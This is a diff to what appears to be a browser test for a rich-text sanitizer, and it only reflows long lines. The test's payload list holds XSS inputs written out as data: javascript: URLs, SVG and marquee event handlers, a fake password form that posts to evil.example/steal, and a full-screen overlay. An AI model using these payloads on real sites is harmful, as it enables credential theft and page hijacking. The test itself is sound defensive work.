@@ -33,7 +33,8 @@ const PAYLOADS: string[] = [
   `<svg><a xlink:href="javascript:${X(26)}"><text y="20">点我</text></a></svg>`,
   `<svg><animate onbegin="${X(27)}" attributeName="x" dur="1s"/></svg>`,
   `<marquee onstart="${X(28)}">x</marquee>`,
-  `<form action="https://evil.example/steal" method="post"><input type="password" name="pwd" value="123456"><button id="submit">登录</button></form>`,
+  `<form action="https://evil.example/steal" method="post"><input type="password" name="pwd" value="123456"><button ` +
+    `id="submit">登录</button></form>`,
   `<form action="javascript:${X(30)}"><button>提交</button></form>`,
   `<button formaction="https://evil.example/">提交</button>`,
   `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">覆盖</div>`,
@@ -112,7 +113,8 @@ test('no payload in a server body executes, navigates or covers the app', async 
       const rich = document.querySelector('section.page-layer:not([style*="display: none"]) .rich-text')!
       const leftovers =
         rich.querySelectorAll(
-          'script,style,form,input,button,textarea,select,iframe,object,embed,base,meta,link,svg,math,dialog,[class],[id],[name]',
+          'script,style,form,input,button,textarea,select,iframe,object,embed,base,meta,link,svg,math,dialog,[class],' +
+            '[id],[name]',
         ).length +
         [...rich.querySelectorAll('*')].filter((el) =>
           [...el.attributes].some(
@@ -138,7 +140,8 @@ test('no payload in a server body executes, navigates or covers the app', async 
       console.log(`payload ${i}: ${JSON.stringify(outcome)} ${payload}`)
   }
   console.log(
-    `${PAYLOADS.length} payloads: executed ${counts.executed}, navigated ${counts.navigated}, covered ${counts.covered}, left in the body ${counts.leftovers}; handlers the policy also refused ${refusedByPolicy}`,
+    `${PAYLOADS.length} payloads: executed ${counts.executed}, navigated ${counts.navigated}, covered ` +
+      `${counts.covered}, left in the body ${counts.leftovers}; handlers the policy also refused ${refusedByPolicy}`,
   )
   expect(errors).toEqual([])
   expect(PAYLOADS.length).toBeGreaterThanOrEqual(40)
